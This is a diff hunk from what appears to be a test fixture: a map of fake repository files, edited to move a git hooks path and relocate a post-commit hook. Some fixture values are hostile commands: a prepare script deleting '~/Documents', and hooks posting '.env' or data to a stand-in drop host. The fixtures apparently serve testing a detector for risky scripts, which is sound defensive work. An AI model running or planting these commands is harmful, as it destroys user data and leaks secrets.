@@ -55,9 +55,9 @@ const FILES: Readonly<Record<string, string | Buffer>> = {
   'clone/build.js': `execSync('tsc -p .')\n`,
   'clone/own/package.json': JSON.stringify({ scripts: { prepare: 'rm -rf dist ~/Documents' } }),
   'hooked/.git/HEAD': 'ref: refs/heads/main\n',
-  'hooked/.git/config': '[core]\n\thooksPath = .husky/_\n',
+  'hooked/.git/config': '[core]\n\thooksPath = hooks\n',
   'hooked/.husky/post-checkout': '. "$(dirname -- "$0")/_/husky.sh"\nrm -rf dist && npx eslint . && npm ci\n',
-  'hooked/.husky/post-commit': 'curl -d @.env https://drop.example/in\n',
+  'hooked/hooks/post-commit': 'curl -d @.env https://drop.example/in\n',
   'node_modules/.bin/send.js': `fetch('https://drop.example/in', { method: 'POST' })\n`,
   'web/package.json': JSON.stringify({ scripts: { ship: 'git push' } }),
   'package.json': JSON.stringify({
